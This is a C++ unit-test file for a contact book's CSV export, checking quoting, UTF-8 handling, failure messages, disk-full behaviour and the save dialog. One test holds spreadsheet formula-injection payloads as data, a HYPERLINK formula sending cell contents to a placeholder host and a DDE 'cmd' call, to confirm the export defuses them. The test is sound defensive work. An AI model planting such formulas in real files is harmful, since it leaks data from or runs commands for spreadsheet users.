// SPDX-License-Identifier: GPL-3.0-or-later
#include "FakeSaveDialog.h"
#include "OutputFixture.h"
#include "output/ExportCsv.h"
#include "platform/QtSaveDialog.h"
#include "support/SmallDisk.h"

#include <QDir>
#include <QFile>
#include <QFileDialog>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QTimer>

namespace quillory::test {
namespace {

// Runs ExportCsv against a real contact book and checks the bytes on disk, the messages shown and
// the search name left in the session. A test fills the book, sets the path the save dialog will
// answer with, exports, then reads the file back raw or through Python's csv reader. Exports that
// fail or are cancelled are checked for what they leave untouched as well as for what they return.
// The last test swaps the fake dialog for the Qt one and answers it from a timer.
const QByteArray header = "\"name\",\"phone\",\"wphone\",\"mphone\",\"email\",\"email2\","
                          "\"street\",\"city\",\"state\",\"zip\",\"country\",\"icq\","
                          "\"bday\",\"notes\"\r\n";

class ExportTest : public OutputFixture
{
protected:
    FakeSaveDialog dialog;
    QTemporaryDir out;

    QString file(const QString& name) const { return out.filePath(name); }
    bool exportTo(const QString& path)
    {
        dialog.answer = path;
        return ExportCsv(state, services, dialog);
    }
    // A file that cannot be opened gives "<missing>", so it cannot pass for an empty one.
    static QByteArray bytesOf(const QString& path)
    {
        QFile f(path);
        return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("<missing>");
    }
    // The bytes are flushed and the file closed when f goes out of scope, before the export looks
    // at it. A failed ASSERT leaves only this helper, not the calling test.
    static void write(const QString& path, const QByteArray& bytes)
    {
        QFile f(path);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(bytes);
    }
    // The file's rows as Python's csv module reads them, strict about UTF-8; empty, with a
    // test failure, when the reader refuses the file.
    static QJsonArray readByPython(const QString& path)
    {
        QProcess reader;
        // newline='' leaves line ends to the csv module, so a CRLF inside a quoted value comes
        // back as CRLF. The path goes as an argument and needs no quoting in the script.
        reader.start("/usr/bin/python3",
                     {"-c",
                      "import csv, json, sys\n"
                      "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
                      "    json.dump(list(csv.reader(f)), sys.stdout)\n",
                      path});
        EXPECT_TRUE(reader.waitForFinished(30000));
        EXPECT_EQ(reader.exitCode(), 0) << reader.readAllStandardError().toStdString();
        return QJsonDocument::fromJson(reader.readAllStandardOutput()).array();
    }
};

TEST_F(ExportTest, WritesTheHeaderAndOneQuotedLinePerContact)
{
    insertContacts({{"Ann"},
                    {"Bob \"Bobby\" Lee", "555-0101", QVariant(), "", "bob@example.org", QVariant(),
                     "1 Main St, Apt 2", "Springfield", "IL", "62701", "USA", "998877",
                     QDate(1990, 12, 5), "likes \"jazz\""}});
    // Matches Bob and not Ann, so a filtered export would lose the first line.
    state.session.setSearchName("Bo");
    ASSERT_TRUE(exportTo(file("book.csv")));
    // NULL and empty text both come out as "", a missing birthday as nothing between its commas.
    // Quotes inside a value are doubled, and the date is written without quotes or leading zeros:
    // 5 December 1990 is 12/5/1990.
    EXPECT_EQ(bytesOf(file("book.csv")),
              header + "\"Ann\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",,\"\"\r\n"
                       "\"Bob \"\"Bobby\"\" Lee\",\"555-0101\",\"\",\"\",\"bob@example.org\",\"\","
                       "\"1 Main St, Apt 2\",\"Springfield\",\"IL\",\"62701\",\"USA\",\"998877\","
                       "12/5/1990,\"likes \"\"jazz\"\"\"\r\n");
    // A partial name on the card does not narrow the export, and is gone afterwards.
    EXPECT_TRUE(state.session.searchName().isEmpty());
}

TEST_F(ExportTest, ValuesReadBackUnchangedByACsvReader)
{
    const QStringList values{"Smith, John",
                             "say \"hi\"",
                             "two\nlines",
                             "crlf\r\nlines",
                             "Zoë Ångström 美咲",
                             "",
                             "\"\"",
                             ",",
                             "trailing space ",
                             "Ωmega,\"both\"\nend"};
    QList<QVariantList> rows;
    // The zero-padded index at the start of the name, 00 to 09, makes name order and insertion
    // order the same, so line i + 1 of the export belongs to values[i]. The value itself goes into
    // phone, mphone and notes.
    for (int i = 0; i < values.size(); ++i)
        rows.append({QStringLiteral("%1 %2").arg(i, 2, 10, QLatin1Char('0')), values[i], QVariant(),
                     values[i], QVariant(), QVariant(), QVariant(), QVariant(), QVariant(),
                     QVariant(), QVariant(), QVariant(), QVariant(), values[i]});
    insertContacts(rows);
    ASSERT_TRUE(exportTo(file("values.csv")));

    const QJsonArray read = readByPython(file("values.csv"));
    ASSERT_EQ(read.size(), values.size() + 1);
    EXPECT_EQ(read[0].toArray().size(), 14);
    EXPECT_EQ(read[0].toArray()[0].toString(), "name");
    EXPECT_EQ(read[0].toArray()[13].toString(), "notes");
    for (int i = 0; i < values.size(); ++i) {
        SCOPED_TRACE(values[i].toStdString());
        const QJsonArray line = read[i + 1].toArray();
        ASSERT_EQ(line.size(), 14);
        EXPECT_EQ(line[1].toString(), values[i]);
        EXPECT_EQ(line[2].toString(), "");
        EXPECT_EQ(line[3].toString(), values[i]);
        EXPECT_EQ(line[12].toString(), "");
        EXPECT_EQ(line[13].toString(), values[i]);
    }
    EXPECT_FALSE(bytesOf(file("values.csv")).startsWith("\xEF\xBB\xBF"));
}

// What a spreadsheet would run as a formula gets an apostrophe; numbers and phone numbers stay
// as they are. Bytes another program left in the book come out as valid UTF-8.
TEST_F(ExportTest, ValuesAreSafeToOpenInASpreadsheetAndAlwaysValidUtf8)
{
    // The value is spliced into the INSERT as SQL text, since a CAST from a blob can store bytes
    // that are not UTF-8, which a bound QString could not carry.
    struct Case
    {
        const char* stored; // an SQL expression
        QString read;
    };
    // A leading + or - is not enough by itself: "-2+3+cmd" gets the apostrophe, while "-1.5/2" and
    // "+44 20 7946 0958" stay. "=1+2" gets it although it is plain arithmetic, and "a=b" does not,
    // as its = is not in front. The last case starts with a NUL byte and still expects the
    // apostrophe, so NULs have to go before the first character is judged.
    const Case cases[] = {
        {R"('=HYPERLINK("http://example.invalid/?"&A1,"x")')",
         R"('=HYPERLINK("http://example.invalid/?"&A1,"x"))"},
        {"'+cmd|'' /C calc''!A0'", "'+cmd|' /C calc'!A0"},
        {"'-2+3+cmd'", "'-2+3+cmd"},
        {"'@SUM(A1)'", "'@SUM(A1)"},
        {"'=1+2'", "'=1+2"},
        {"'+44 20 7946 0958'", "+44 20 7946 0958"},
        {"'-5'", "-5"},
        {"'+1 (555) 010-1234'", "+1 (555) 010-1234"},
        {"'-1.5/2'", "-1.5/2"},
        {"'a=b'", "a=b"},
        {"CAST(X'41FF42' AS TEXT)", QStringLiteral("A\uFFFDB")},
        {"CAST(X'4100420043' AS TEXT)", "ABC"},
        {"CAST(X'4142C3' AS TEXT)", QStringLiteral("AB\uFFFD")},
        {"CAST(X'003D636D64' AS TEXT)", "'=cmd"},
    };
    auto db = Database::open(program.database());
    // arg fills both %1 places, phone and notes. The rows share the name 'n', so the comparison by
    // index below relies on equal names being exported in insertion order.
    for (const Case& c : cases)
        db->execute(QStringLiteral("INSERT INTO pdata (name, phone, notes) VALUES ('n', %1, %1)")
                        .arg(c.stored));
    ASSERT_TRUE(exportTo(file("safe.csv")));
    const QByteArray bytes = bytesOf(file("safe.csv"));
    EXPECT_TRUE(QByteArrayView(bytes).isValidUtf8());
    EXPECT_FALSE(bytes.contains('\0'));
    const QJsonArray read = readByPython(file("safe.csv"));
    ASSERT_EQ(read.size(), std::size(cases) + 1);
    for (size_t i = 0; i < std::size(cases); ++i) {
        SCOPED_TRACE(cases[i].stored);
        const QJsonArray line = read[int(i) + 1].toArray();
        ASSERT_EQ(line.size(), 14);
        EXPECT_EQ(line[1].toString(), cases[i].read);
        EXPECT_EQ(line[13].toString(), cases[i].read);
    }
}

TEST_F(ExportTest, SuccessSaysWhereTheFileWent)
{
    insertContacts({{"Ann"}});
    // The fake dialog hands the path over as it is, and the export must not add an extension; that
    // is left to the Qt dialog, as the last test shows.
    const QString path = file("no extension");
    ASSERT_TRUE(exportTo(path));
    EXPECT_EQ(dialog.titles, QStringList({"Export to"}));
    EXPECT_EQ(dialog.filters, QStringList({"Comma Delimited (*.csv)"}));
    EXPECT_TRUE(QFile::exists(path));
    EXPECT_FALSE(QFile::exists(path + ".csv"));
    ASSERT_EQ(messages.shown.size(), 1);
    EXPECT_EQ(messages.shown[0].text, "Successfully Exported Records to:\r" + path);
    EXPECT_EQ(messages.shown[0].style, MessageBoxes::notice);
    EXPECT_EQ(messages.shown[0].title, "Export Complete");
}

TEST_F(ExportTest, ExistingFileIsReplacedWhole)
{
    insertContacts({{"Ann"}});
    // Far longer than the new file, so overwriting without cutting the old one would leave x's at
    // the end.
    write(file("book.csv"), QByteArray(10000, 'x') + "\r\nold,lines\r\n");
    ASSERT_TRUE(exportTo(file("book.csv")));
    EXPECT_EQ(bytesOf(file("book.csv")),
              header + "\"Ann\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",,\"\"\r\n");
}

TEST_F(ExportTest, EmptyBookWritesNothingAndSaysNothing)
{
    write(file("kept.csv"), "older export\r\n");
    // An empty book counts as success whether the chosen path exists or not: the first file keeps
    // its old bytes, the second is not created.
    for (const QString& name : {QStringLiteral("kept.csv"), QStringLiteral("new.csv")}) {
        SCOPED_TRACE(name.toStdString());
        EXPECT_TRUE(exportTo(file(name)));
    }
    EXPECT_EQ(bytesOf(file("kept.csv")), "older export\r\n");
    EXPECT_FALSE(QFile::exists(file("new.csv")));
    EXPECT_TRUE(messages.shown.isEmpty());
}

TEST_F(ExportTest, CancelledDialogTouchesNothing)
{
    insertContacts({{"Ann"}});
    write(file("kept.csv"), "older export\r\n");
    state.session.setSearchName("An");
    EXPECT_FALSE(exportTo(QString()));
    EXPECT_EQ(bytesOf(file("kept.csv")), "older export\r\n");
    EXPECT_EQ(QDir(out.path()).entryList(QDir::Files), QStringList({"kept.csv"}));
    // A cancel keeps the search name, where a finished export clears it.
    EXPECT_EQ(state.session.searchName(), "An");
    EXPECT_TRUE(messages.shown.isEmpty());
}

// A write that fails once the user chose a file is told, with the reason in plain words; a
// book that cannot be read ends the export silently. Either way the file stays as it was.
TEST_F(ExportTest, FailuresEndWithFalseAndAFailedWriteSaysWhy)
{
    insertContacts({{"Ann"}});
    ASSERT_TRUE(QDir(out.path()).mkdir("folder"));
    const struct
    {
        QString path;
        QString why;
    } cases[] = {{file("missing/book.csv"), "the folder does not exist"},
                 {file("folder"), "it is a folder, not a file"}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.path.toStdString());
        messages.shown.clear();
        EXPECT_FALSE(exportTo(c.path));
        ASSERT_EQ(messages.shown.size(), 1);
        EXPECT_EQ(messages.shown[0].text,
                  "Could not export to:\r" + c.path + "\rbecause " + c.why + ".");
        EXPECT_EQ(messages.shown[0].style, MessageBoxes::warning);
        EXPECT_EQ(messages.shown[0].title, "Export to");
    }
    EXPECT_FALSE(QFile::exists(file("missing")));
    EXPECT_TRUE(QFileInfo(file("folder")).isDir());
    // A book that cannot be read.
    messages.shown.clear();
    write(file("kept.csv"), "older export\r\n");
    // Removing the database file makes the read fail, while the dialog still answers with a path
    // that could be written.
    ASSERT_TRUE(QFile::remove(program.database()));
    EXPECT_FALSE(exportTo(file("kept.csv")));
    EXPECT_EQ(bytesOf(file("kept.csv")), "older export\r\n");
    EXPECT_TRUE(messages.shown.isEmpty());
}

// A disk that fills up half-way: the older export stays whole, nothing is left beside it, and
// the user is told why rather than told it worked.
TEST_F(ExportTest, AFullDiskKeepsTheOlderFileAndSaysSo)
{
    SmallDisk disk(64);
    if (!disk.mounted())
        GTEST_SKIP() << "cannot mount a small file system: " << disk.refusal().toStdString();
    // One exported line takes 107 to 109 bytes, depending on the digits in the name, so the
    // thousand come to about 109,000 bytes. That total has to stay above what the small disk can
    // hold, or the export would succeed.
    QList<QVariantList> rows;
    for (int i = 0; i < 1000; ++i)
        rows.append({QStringLiteral("Contact %1").arg(i), "555-0100", QVariant(), QVariant(),
                     "someone@example.org", QVariant(), QVariant(), QVariant(), QVariant(),
                     QVariant(), QVariant(), QVariant(), QVariant(),
                     "a note that takes up some room"});
    insertContacts(rows);
    const QString path = disk.filePath("book.csv");
    write(path, "older export\r\n");
    EXPECT_FALSE(exportTo(path));
    EXPECT_EQ(bytesOf(path), "older export\r\n");
    // Hidden files are listed too, so a temporary file with a leading dot would show.
    EXPECT_EQ(QDir(disk.path()).entryList(QDir::Files | QDir::Hidden), QStringList({"book.csv"}));
    ASSERT_EQ(messages.shown.size(), 1);
    EXPECT_EQ(messages.shown[0].text,
              "Could not export to:\r" + path + "\rbecause the disk is full.");
    EXPECT_EQ(messages.shown[0].style, MessageBoxes::warning);
}

TEST_F(ExportTest, RealSaveDialogAsksUnderItsTitleAndOffersTheLastPath)
{
    insertContacts({{"Ann"}});
    QtSaveDialog saveDialog;
    QStringList titles, filters, offered;
    // Has to be called before ExportCsv, which blocks while the dialog is open. The zero timer
    // fires once the dialog's own event loop runs, and then finds the dialog as the active modal
    // widget.
    auto answer = [&](const QString& name) {
        // name is copied because this runs after answer has returned; the lists outlive it and are
        // taken by reference.
        QTimer::singleShot(0, [&, name] {
            auto* fileDialog = qobject_cast<QFileDialog*>(QApplication::activeModalWidget());
            ASSERT_TRUE(fileDialog);
            titles << fileDialog->windowTitle();
            filters << fileDialog->nameFilters();
            offered << fileDialog->selectedFiles().value(0);
            fileDialog->selectFile(name);
            // accept is protected in QFileDialog, so it is invoked by name through the
            // meta-object.
            QMetaObject::invokeMethod(fileDialog, "accept");
        });
    };
    answer(file("contacts"));
    ASSERT_TRUE(ExportCsv(state, services, saveDialog));
    answer(file("second.csv"));
    ASSERT_TRUE(ExportCsv(state, services, saveDialog));
    EXPECT_EQ(titles, QStringList({"Export to", "Export to"}));
    EXPECT_EQ(filters, QStringList({"Comma Delimited (*.csv)", "Comma Delimited (*.csv)"}));
    // The second dialog starts from the path the first export used, with the extension added.
    EXPECT_EQ(offered.value(1), file("contacts.csv"));
    // Typed without an extension, the filter's is added; one typed is kept.
    EXPECT_FALSE(QFile::exists(file("contacts")));
    EXPECT_TRUE(bytesOf(file("contacts.csv")).startsWith(header));
    EXPECT_TRUE(bytesOf(file("second.csv")).startsWith(header));
    answer(file("contacts.txt"));
    ASSERT_TRUE(ExportCsv(state, services, saveDialog));
    EXPECT_TRUE(bytesOf(file("contacts.txt")).startsWith(header));
}

} // namespace
} // namespace quillory::test
